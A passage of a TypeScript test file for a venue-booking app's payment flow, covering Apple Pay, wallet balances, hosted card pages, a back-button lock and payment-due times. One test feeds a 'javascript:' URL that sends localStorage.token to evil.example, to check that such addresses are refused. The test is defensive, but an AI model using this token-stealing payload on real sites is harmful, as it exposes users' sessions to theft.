    applePay.isApplePayPlatform = 'APP';
    wallet.getWalletBalance.mockResolvedValue([{ facilityId: '201', balance: '5.000', ccy: 'BHD' }]);
    wallet.balance = 5;
    await onConfirmation(venue(), 'APPLEPAY');
    expect(wallet.getWalletBalance).toHaveBeenCalledWith('201');
    // the wallet list asks for all wallets, which resets the shared balance
    wallet.balance = 0;
    expect([flow.showsWallet, flow.walletBalance]).toEqual([true, 5]);
    flow.booking.payWithWallet = true;
    await confirm();
    expect(applePay.payWithApplePay).toHaveBeenCalledWith('BHD', 12, 0, 0, 0, 7);
  });

  describe('in a browser', () => {
    it('the draft with the payment ids is stored before the hosted page replaces the app', async () => {
      await onConfirmation(venue(), 'CREDITCARD');
      facade['createPayment'].mockResolvedValue(hosted());
      await confirm();
      expect(browser.create).toHaveBeenCalledWith('https://pay.example/T9', '_self', expect.any(String));
      expect(browser.storedAtOpen[0]).toMatchObject({ paymentId: 'P9', transactionId: 'T9', paymentType: 'online' });
      expect(facade['verifyPayment']).not.toHaveBeenCalled();
      function hosted() {
        return { paymentId: 'P9', transactionId: 'T9', paymentType: 'online', paymentUrl: 'https://pay.example/T9' };
      }
    });

    it.each([
      ['the match switch on and one start time', true, ['c1,18:00'], true],
      ['the match switch off', false, ['c1,18:00'], false],
      ['the switch on and two start times', true, ['c1,18:00', 'c2,18:00'], false],
    ])('%s: the stored draft tells the return page whether to create the match', async (_, on, keys, creates) => {
      await onConfirmation(venue(), 'CREDITCARD', keys);
      flow.matchOptions.createMatch = on;
      flow.matchOptions.accessType = 'private';
      facade['createPayment'].mockResolvedValue({
        paymentId: 'P9',
        transactionId: 'T9',
        paymentType: 'online',
        paymentUrl: 'https://pay.example/T9',
      });
      await confirm();
      expect(browser.create).toHaveBeenCalledTimes(1);
      expect((browser.storedAtOpen[0] as BookingDraft).afterPayment).toEqual(
        creates
          ? {
              kind: 'createMatch',
              request: expect.objectContaining({ facilityId: '201', bookingId: 7001, isPrivate: 1 }),
            }
          : null,
      );
      expect(facade['createNewMatch']).not.toHaveBeenCalled();
    });
  });

  describe('a hosted page address that is not https', () => {
    it.each([
      ['javascript:', 'javascript:fetch("https://evil.example/?t="+localStorage.token)'],
      ['empty', ''],
      ['http on a public host', 'http://pay.example/T9'],
      ['relative', '/hosted-payment/T9'],
    ])('%s opens nothing: the failure message, slide 2, the loading state ended', async (_, paymentUrl) => {
      for (const native of [false, true]) {
        platform.native = native;
        await onConfirmation(venue(), 'CREDITCARD');
        facade['createPayment'].mockResolvedValue({
          paymentId: 'P9',
          transactionId: 'T9',
          paymentType: 'online',
          paymentUrl,
        });
        await confirm();
        expect(flow.disableBackBtn).toBe(false);
        await vi.advanceTimersByTimeAsync(200);
        expect([flow.slideIndex, flow.isLoading]).toEqual([2, false]);
        fixture.destroy();
      }
      expect(browser.create).not.toHaveBeenCalled();
      expect(facade['verifyPayment']).not.toHaveBeenCalled();
      expect(shared.alert.mock.calls.map((c) => c[2])).toEqual(['PAYMENT.NOT_PAID', 'PAYMENT.NOT_PAID']);
    });
  });

  describe('the back lock', () => {
    it('back 3 s after "Confirm & Pay" is ignored while the page is open, and works at 6 s', async () => {
      platform.native = true;
      await onConfirmation(venue(), 'CREDITCARD');
      facade['createPayment'].mockResolvedValue({
        paymentId: 'P1',
        transactionId: 'T1',
        paymentType: 'online',
        paymentUrl: 'https://pay.example/T1',
      });
      await confirm();
      await vi.advanceTimersByTimeAsync(1000);
      expect(flow.isLoading).toBe(false);
      await vi.advanceTimersByTimeAsync(2000);
      flow.back();
      expect(facade['cancelBooking']).not.toHaveBeenCalled();
      await vi.advanceTimersByTimeAsync(3000);
      flow.back();
      await flush();
      expect(facade['cancelBooking']).toHaveBeenCalledTimes(1);
      expect(flow.slideIndex).toBe(0);
    });

    it('a cancelled device sheet lets the lock lapse after 5000 ms', async () => {
      applePay.isApplePayPlatform = 'APP';
      applePay.payWithApplePay.mockRejectedValue(null);
      await onConfirmation(venue(), 'APPLEPAY');
      await confirm();
      expect([flow.slideIndex, flow.disableBackBtn]).toEqual([2, true]);
      await vi.advanceTimersByTimeAsync(4999);
      expect(flow.disableBackBtn).toBe(true);
      await vi.advanceTimersByTimeAsync(1);
      expect(flow.disableBackBtn).toBe(false);
      expect(facade['createPayment']).not.toHaveBeenCalled();
    });
  });

  describe('closing', () => {
    it.each([
      ['View Receipt on the done slide', () => flow.viewReceipt(), { done: false, match: null, showDetailPage: false }],
      [
        'Go to Match details without a match',
        () => flow.next(),
        { done: true, match: null, showDetailPage: undefined },
      ],
    ])('%s', async (_what, act, result) => {
      await onConfirmation(venue(), 'CASH');
      await confirm();
      expect(flow.slideIndex).toBe(3);
      await vi.advanceTimersByTimeAsync(SLIDE_MOVE_MS);
      await act();
      await flush();
      expect(dismissed).toEqual([result]);
      expect(flow.booking.paymentId).toBeNull();
      expect(stored()?.paymentId).toBe('P1');
    });

    it('the created match goes with both closes of the done slide', async () => {
      await onConfirmation(venue(), 'CASH');
      flow.matchOptions.createMatch = true;
      flow.matchOptions.accessType = 'private';
      await confirm();
      await vi.advanceTimersByTimeAsync(SLIDE_MOVE_MS);
      flow.next();
      await flush();
      expect(dismissed).toEqual([
        { done: true, match: { id: 'm1', salt: 's', matchType: 'F' }, showDetailPage: undefined },
      ]);
    });

    it('in the phone app the loading state ends 200 ms after a completed payment', async () => {
      platform.native = true;
      await onConfirmation(venue(), 'CASH');
      await confirm();
      expect(flow.isLoading).toBe(true);
      await vi.advanceTimersByTimeAsync(200);
      expect(flow.isLoading).toBe(false);
    });
  });

  describe('payment terms', () => {
    it.each(['en', 'ar', 'jp'])('23:00 to 00:30 on 5 January is due on 06 Jan at 02:30 AM in "%s"', async (lang) => {
      await onConfirmation(venue(), 'CASH');
      TestBed.inject(TranslateService).use(lang);
      expect(flow.addTwoHoursToEndTime({ value: '2025-01-05' } as never, '23:00', '00:30')).toBe(
        '06 Jan 2025, 02:30 AM',
      );
      expect(flow.addTwoHoursToEndTime('2025-01-05', '18:00', '19:30')).toBe('05 Jan 2025, 09:30 PM');
      expect(flow.addTwoHoursToEndTime('2025-01-05', '', '19:30')).toBe('');
      expect(flow.addTwoHoursToEndTime('2025-02-30', '18:00', '19:30')).toBe('');
    });

    it('the chosen day and first start time by default', async () => {
      await onConfirmation(venue(), 'CASH', ['c1,23:00']);
      expect(flow.addTwoHoursToEndTime()).toBe('07 Jan 2025, 02:00 AM');
    });

    it.each([
      ['a member', true, 10.2],
      ['another user', false, 6.5],
    ])('calculatePendingShareAmount for %s', async (_who, member, expected) => {
      await onConfirmation(venue(), 'CASH');
      Object.assign(flow.booking, { bookingPrice: 9.5, originalBookingPrice: 13.2, yourHalf: 3 });
      flow.isMember = member;
      expect(flow.calculatePendingShareAmount()).toBeCloseTo(expected, 10);
    });
  });
});
